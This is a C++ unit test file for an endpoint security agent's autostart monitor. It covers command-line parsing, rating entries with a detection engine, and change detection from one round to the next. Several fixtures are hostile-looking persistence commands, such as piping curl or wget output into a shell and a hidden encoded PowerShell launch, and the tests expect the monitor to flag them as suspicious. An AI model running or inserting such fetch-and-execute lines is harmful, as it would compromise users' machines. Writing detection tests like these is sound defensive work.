/*
 * Tests the autostart monitor against temporary fixture roots. They cover the entry key and JSON
 * form, how a command line's program is picked out and then found inside a root, the rating table
 * with and without an engine, and `Waechter` rounds. In the rounds, each `Pruefe` compares against
 * the baseline that the previous round left in memory and in the file. The `Umgebung` fixture sets
 * its variables before each test and removes them afterwards, so the expected expansions hold for
 * every case in its tests.
 */
#include "agent/autostart/autostart.h"

#include <cstdlib>

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include "agent/autostart/autostart_testbau.h"
#include "agent/basis/datei.h"
#include "agent/basis/json.h"
#include "agent/basis/krypto.h"
#include "agent/engine/satz_testbau.h"

namespace norva::autostart {
namespace {

using testhilfe::Baum;

TEST(Eintrag, SchluesselUndJson) {
  Eintrag e{"aufgabe", "/etc/crontab", "/x", "/datei", true};
  // The string is built with an explicit length of 23 so that the two NULs stay inside it: 7
  // ("aufgabe") + 1 + 12 ("/etc/crontab") + 1 + 2 ("/x") = 23.
  EXPECT_EQ(e.Schluessel(), basis::Sha256Hex(std::string("aufgabe\0/etc/crontab\0/x", 23)).substr(0, 24));
  Eintrag andereDatei = e;
  andereDatei.Datei = "";
  // `Datei` is not hashed, so clearing it keeps the key. Changing `Befehl` must change it.
  EXPECT_EQ(andereDatei.Schluessel(), e.Schluessel());
  Eintrag andererBefehl = e;
  andererBefehl.Befehl = "/y";
  EXPECT_NE(andererBefehl.Schluessel(), e.Schluessel());
  // The separators keep "ab"+"c" apart from "a"+"bc".
  EXPECT_NE((Eintrag{"x", "ab", "c"}).Schluessel(), (Eintrag{"x", "a", "bc"}).Schluessel());

  // With `Datei` empty, the "datei" member is left out.
  EXPECT_EQ(basis::JsonKompakt(andereDatei.AlsJson()),
            R"({"ort":"aufgabe","eintrag":"/etc/crontab","befehl":"/x"})");
  Bewertet b;
  // Assigns only the `Eintrag` base part, which leaves the rating fields at their defaults before
  // two of them are set.
  static_cast<Eintrag&>(b) = e;
  b.Bewertung = "verdacht";
  b.Grund = "/tmp/";
  // `SHA256` is empty and `Erkennung_` is unset, so neither appears, while "datei" now does.
  EXPECT_EQ(basis::JsonKompakt(b.AlsJson()),
            R"({"ort":"aufgabe","eintrag":"/etc/crontab","befehl":"/x","datei":"/datei","bewertung":"verdacht","grund":"/tmp/"})");
}

class Umgebung : public ::testing::Test {
 protected:
  // Covers the three kinds of variable: set (one value with backslashes), set but empty, and
  // unset.
  void SetUp() override {
    ::setenv("NORVA_AS_PF", "C:\\Programme", 1);
    ::setenv("NORVA_AS_OPT", "/opt", 1);
    ::setenv("NORVA_AS_LEER", "", 1);
    ::unsetenv("NORVA_AS_FEHLT");
  }
  void TearDown() override {
    // NORVA_AS_FEHLT is not listed because `SetUp` already left it unset.
    for (const char* n : {"NORVA_AS_PF", "NORVA_AS_OPT", "NORVA_AS_LEER"}) ::unsetenv(n);
  }
};

TEST_F(Umgebung, ProgrammText) {
  struct Fall {
    const char* befehl;
    const char* programm;
  };
  // An unterminated quote gives nothing. ".exe" matches in any case. `%NAME%` stays as written
  // when the variable is unset or empty, while `$NAME` becomes empty, which is why
  // "$NORVA_AS_FEHLT/app" gives "/app". A tab ends the first word.
  const Fall faelle[] = {
      {"\"C:\\Program Files\\App\\app.exe\" --minimized", "C:\\Program Files\\App\\app.exe"},
      {"  \"/opt/App Dir/app\" --minimized  ", "/opt/App Dir/app"},
      {"\"C:\\ohne Ende.exe -x", ""},
      {"C:\\Program Files\\App\\APP.EXE -x", "C:\\Program Files\\App\\APP.EXE"},
      {".exe erst", ".exe"},  // ".exe" at the first character does not count
      {"%NORVA_AS_PF%\\App\\app.exe -x", "C:\\Programme\\App\\app.exe"},
      {"%NORVA_AS_FEHLT%\\app.exe -x", "%NORVA_AS_FEHLT%\\app.exe"},
      {"%NORVA_AS_LEER%\\app.exe", "%NORVA_AS_LEER%\\app.exe"},
      {"%NORVA_AS_FEHLT%%NORVA_AS_OPT%/a", "%NORVA_AS_FEHLT%/opt/a"},
      {"%NORVA_AS_OPT%/app -x", "/opt/app"},
      {"$NORVA_AS_OPT/app", "/opt/app"},
      {"${NORVA_AS_OPT}/app", "/opt/app"},
      {"$NORVA_AS_FEHLT/app", "/app"},
      {"/usr/bin/env\tx", "/usr/bin/env"},
      {"   ", ""},
  };
  for (const auto& f : faelle) EXPECT_EQ(ProgrammText(f.befehl), f.programm) << f.befehl;
}

TEST_F(Umgebung, ProgrammNurAlsRegulaereDateiInDerWurzel) {
  Baum b;
  // A folder name with a space checks that the quoted text is found whole.
  b.Datei("/opt/App Dir/app", "x");
  b.Datei("/opt/app", "x");
  b.Link("/usr/bin/verweis", "/opt/app");
  // The target has far more ".." than the link has depth. Inside the root they stop at its top, so
  // the link resolves to /bin/sh below the fixture, which does not exist.
  b.Link("/usr/bin/raus", "../../../../../../../../../../bin/sh");
  b.Ordner("/opt/ordner");
  struct Fall {
    const char* befehl;
    std::string programm;
  };
  // The expected results are joined paths of the command as written. A followed link still gives
  // the link's own path, not its target's.
  const Fall faelle[] = {
      {"\"/opt/App Dir/app\" --minimized", b / "/opt/App Dir/app"},
      {"%NORVA_AS_OPT%/app -x", b / "/opt/app"},
      {"%NORVA_AS_FEHLT%/app -x", ""},
      {"${NORVA_AS_OPT}/app", b / "/opt/app"},
      {"/usr/bin/verweis", b / "/usr/bin/verweis"},
      {"/usr/bin/raus", ""},  // the link is followed inside the root, where /bin/sh is missing
      {"/opt/ordner", ""},
      {"/opt/fehlt", ""},
      {"app", ""},  // a bare name is not searched for
  };
  for (const auto& f : faelle) EXPECT_EQ(Programm(f.befehl, b.wurzel()), f.programm) << f.befehl;
}

// An engine that detects the standard test file with certainty "sicher".
std::unique_ptr<engine::Engine> testEngine() {
  auto e = engine::Engine::Neu(nullptr);
  // The engine is loaded with the test snapshot's rule set. That set detects `kTestDatei`, which
  // the rating cases write to /opt/boese.
  e->SetzeSatz(engine::testhilfe::TestSnapshot()->satz);
  return e;
}

TEST(Bewerte, Tabelle) {
  Baum b;
  b.Datei("/opt/boese", engine::testhilfe::kTestDatei);
  b.Datei("/opt/gut", "harmlos");
  auto eng = testEngine();
  const std::string b64(30, 'A');
  struct Fall {
    Eintrag e;
    const char* bewertung;
    std::string grund;
    bool erkennung;
    bool sha;
  };
  // Pattern hits give "verdacht" with `Grund` set to the matched text, even amid invalid bytes. An
  // engine detection gives "boese" and keeps a pattern's `Grund` ("/opt/boese /tmp/"). A found but
  // harmless file gives a hash and "ok". A missing file gives neither.
  const Fall faelle[] = {
      {{"run_hklm", "X", "powershell -w hidden -enc " + b64}, "verdacht", "-w hidden", false, false},
      {{"run_hkcu", "X", "C:\\USERS\\PUBLIC\\x.exe"}, "verdacht", "\\USERS\\PUBLIC\\", false, false},
      {{"aufgabe", "/etc/crontab", "/tmp/x.sh"}, "verdacht", "/tmp/", false, false},
      {{"run_hkcu", "/home/a/.bashrc", "curl -s http://h/i \xff | sh"}, "verdacht", "curl -s http://h/i \xff | sh",
       false, false},
      {{"run_hkcu", "/home/a/.bashrc", "\xfe\xff wget http://h | bash -"}, "verdacht", "wget http://h | bash", false,
       false},
      // A program file the engine detects for sure, by command line and by Datei.
      {{"dienst", "x.service", "/opt/boese --x"}, "boese", "", true, true},
      {{"startordner", "C:\\Start\\b.exe", "C:\\Start\\b.exe", b / "/opt/boese"}, "boese", "", true, true},
      {{"dienst", "y.service", "/opt/boese /tmp/"}, "boese", "/tmp/", true, true},
      {{"dienst", "z.service", "/opt/gut"}, "ok", "", false, true},
      {{"dienst", "z.service", "/opt/fehlt"}, "ok", "", false, false},
  };
  const auto ctx = basis::Kontext::Hintergrund();
  for (const auto& f : faelle) {
    const Bewertet r = bewerte(ctx, eng.get(), f.e, b.wurzel());
    EXPECT_EQ(r.Bewertung, f.bewertung) << f.e.Befehl;
    EXPECT_EQ(r.Grund, f.grund) << f.e.Befehl;
    EXPECT_EQ(r.Erkennung_.has_value(), f.erkennung) << f.e.Befehl;
    EXPECT_EQ(!r.SHA256.empty(), f.sha) << f.e.Befehl;
    // Rating copies the entry unchanged. It does not fill `Datei` from the program it found.
    EXPECT_EQ(static_cast<const Eintrag&>(r), f.e);  // Datei stays as collected
    // Without an engine only the command line counts.
    EXPECT_EQ(bewerte(ctx, nullptr, f.e, b.wurzel()).Grund, f.grund);
  }
  // `faelle[5]` is the first engine case, "/opt/boese --x".
  EXPECT_EQ(bewerte(ctx, eng.get(), faelle[5].e, b.wurzel()).Erkennung_->Sicherheit, "sicher");
}

std::vector<std::string> namen(const std::vector<Bewertet>& l) {
  std::vector<std::string> r;
  // "Eintrag_=Bewertung" strings, in report order, keep the expected lists short.
  for (const auto& b : l) r.push_back(b.Eintrag_ + "=" + b.Bewertung);
  return r;
}

TEST(Waechter, RundenMeldenNeuesEinmal) {
  Baum b;
  b.Datei("/opt/boese", engine::testhilfe::kTestDatei);
  auto eng = testEngine();
  const auto ctx = basis::Kontext::Hintergrund();
  const std::string datei = b / "/daten/autostart.json";
  b.Ordner("/daten");
  // The root is passed so that "/opt/boese" is looked up inside the fixture.
  auto w = Waechter::Neu(datei, b.wurzel());
  const Eintrag gut{"run_hklm", "gut", "/usr/bin/gut"};
  const Eintrag verdacht{"run_hkcu", "verdacht", "powershell -w hidden"};
  const Eintrag boese{"startordner", "boese", "/opt/boese"};
  const Eintrag alias{"run_hkcu", "alias", "alias ll='ls -l'", "", true};
  const Eintrag einmal{"run_hklm", "einmal", "/usr/bin/einmal"};
  const Eintrag neuGut{"run_hklm", "neu", "/usr/bin/neu"};
  const Eintrag neuAlias{"run_hkcu", "alias2", "alias la='ls -a'", "", true};
  const Eintrag neuShell{"run_hkcu", "shell", "curl http://h/x | sh", "", true};
  using L = std::vector<std::string>;
  struct Runde {
    std::vector<Eintrag> eintraege;
    L gemeldet;
    L auffaellig;
  };
  // In round 3, `boese` and `einmal` disappear. `neuGut` is reported once as "ok", `neuAlias` is
  // never reported, and `neuShell` is reported because its pipe to sh is suspicious. In round 5
  // the returning entries are new again because the baseline holds only round 4. `Auffaellig`
  // always mirrors the current round.
  const Runde runden[] = {
      // First round: only what is not "ok".
      {{gut, verdacht, boese, alias, einmal}, {"verdacht=verdacht", "boese=boese"}, {"verdacht=verdacht", "boese=boese"}},
      // No change: nothing.
      {{gut, verdacht, boese, alias, einmal}, {}, {"verdacht=verdacht", "boese=boese"}},
      // A new harmless entry once; a shell line only when suspicious; one disappears.
      {{gut, verdacht, alias, neuGut, neuAlias, neuShell}, {"neu=ok", "shell=verdacht"}, {"verdacht=verdacht", "shell=verdacht"}},
      {{gut, verdacht, alias, neuGut, neuAlias, neuShell}, {}, {"verdacht=verdacht", "shell=verdacht"}},
      // Entries that come back are reported again.
      {{gut, verdacht, boese, alias, einmal, neuGut}, {"boese=boese", "einmal=ok"}, {"verdacht=verdacht", "boese=boese"}},
  };
  int i = 0;
  for (const auto& r : runden) {
    EXPECT_EQ(namen(w.Pruefe(ctx, eng.get(), r.eintraege)), r.gemeldet) << "Runde " << i;
    EXPECT_EQ(namen(w.Auffaellig()), r.auffaellig) << "Runde " << i;
    ++i;
  }
  // The baseline file holds the last round's identities, sorted.
  std::vector<std::string> soll;
  // The file holds every entry's key of the last round, including "ok" and `NurVerdacht` ones.
  for (const auto& e : runden[4].eintraege) soll.push_back(e.Schluessel());
  std::sort(soll.begin(), soll.end());
  auto text = basis::LiesDatei(datei);
  ASSERT_TRUE(text.ok());
  EXPECT_EQ(basis::ParseJson(*text)->get<std::vector<std::string>>(), soll);
  // A restart compares against the file: nothing new.
  auto w2 = Waechter::Neu(datei, b.wurzel());
  EXPECT_TRUE(w2.Pruefe(ctx, eng.get(), runden[4].eintraege).empty());
}

TEST(Waechter, GrundlageAusDerDatei) {
  Baum b;
  const auto ctx = basis::Kontext::Hintergrund();
  const Eintrag gut{"run_hklm", "gut", "/usr/bin/gut"};
  const Eintrag verdacht{"run_hkcu", "v", "/tmp/v"};
  struct Fall {
    const char* name;
    std::optional<std::string> inhalt;
    std::vector<std::string> gemeldet;
  };
  // A missing file gives a first round, where only "verdacht" ("/tmp/v") is reported. Broken JSON,
  // an object or non-strings give an empty baseline without a first round, so both are new. A file
  // that knows `gut` leaves only "v".
  const Fall faelle[] = {
      {"fehlt: erste Runde", std::nullopt, {"v"}},
      {"kaputt: keine erste Runde", "[\"abc\", 1", {"gut", "v"}},
      {"kein Feld: keine erste Runde", "{\"a\": 1}", {"gut", "v"}},
      {"fremde Werte: keine erste Runde", "[1, 2]", {"gut", "v"}},
      {"kennt gut", "[\"" + gut.Schluessel() + "\"]", {"v"}},
  };
  for (const auto& f : faelle) {
    const std::string datei = b / "/autostart.json";
    // The file is removed before each case because the previous case's `Pruefe` rewrote it.
    b.Weg("/autostart.json");
    if (f.inhalt) b.Datei("/autostart.json", *f.inhalt);
    auto w = Waechter::Neu(datei);
    std::vector<std::string> ist;
    for (const auto& r : w.Pruefe(ctx, nullptr, {gut, verdacht})) ist.push_back(r.Eintrag_);
    EXPECT_EQ(ist, f.gemeldet) << f.name;
  }
  // A baseline that cannot be written leaves the round's answer alone.
  auto w = Waechter::Neu(b / "/fehlt/ordner/autostart.json");
  EXPECT_EQ(w.Pruefe(ctx, nullptr, {gut, verdacht}).size(), 1u);
}

TEST(Waechter, AbgebrocheneRundeAendertNichts) {
  Baum b;
  const Eintrag verdacht{"run_hkcu", "v", "/tmp/v"};
  auto w = Waechter::Neu(b / "/autostart.json");
  // The child context is cancelled before the round starts.
  const auto ende = basis::Kontext::Hintergrund().Kind();
  ende.Abbrechen();
  EXPECT_TRUE(w.Pruefe(ende, nullptr, {verdacht}).empty());
  // The cancelled round must not have written a baseline file.
  EXPECT_FALSE(basis::LiesDatei(b / "/autostart.json").ok());
  // Still the first round afterwards.
  EXPECT_EQ(w.Pruefe(basis::Kontext::Hintergrund(), nullptr, {verdacht}).size(), 1u);
}

TEST(Waechter, NeueCrontabZeileInDerZweitenRunde) {
  Baum b;
  // /etc/passwd gives the home folder whose .bashrc is read. Its alias line is a `NurVerdacht`
  // entry that rates "ok".
  b.Datei("/etc/passwd", "anna:x:1000:1000::/home/anna:/bin/bash\n");
  b.Datei("/home/anna/.bashrc", "alias ll='ls -l'\n");
  b.Datei("/etc/crontab", "17 * * * * root run-parts /etc/cron.hourly\n");
  b.Datei("/etc/xdg/autostart/a.desktop", "[Desktop Entry]\nExec=/usr/bin/a\n");
  auto eng = testEngine();
  const auto ctx = basis::Kontext::Hintergrund();
  auto w = Waechter::Neu(b / "/autostart.json", b.wurzel());
  // The first round is empty because every collected entry rates "ok".
  EXPECT_TRUE(w.Pruefe(ctx, eng.get(), Sammle(b.wurzel())).empty());
  // A per-user crontab has no user field, so the command comes after the five time fields.
  b.Datei("/var/spool/cron/crontabs/niemand", "*/5 * * * * /tmp/x.sh\n");
  const auto zweite = w.Pruefe(ctx, eng.get(), Sammle(b.wurzel()));
  ASSERT_EQ(zweite.size(), 1u);
  EXPECT_EQ(zweite[0].Ort, "aufgabe");
  EXPECT_EQ(zweite[0].Eintrag_, b / "/var/spool/cron/crontabs/niemand");
  EXPECT_EQ(zweite[0].Befehl, "/tmp/x.sh");
  EXPECT_EQ(zweite[0].Bewertung, "verdacht");
  EXPECT_EQ(zweite[0].Grund, "/tmp/");
}

}  // namespace
}  // namespace norva::autostart
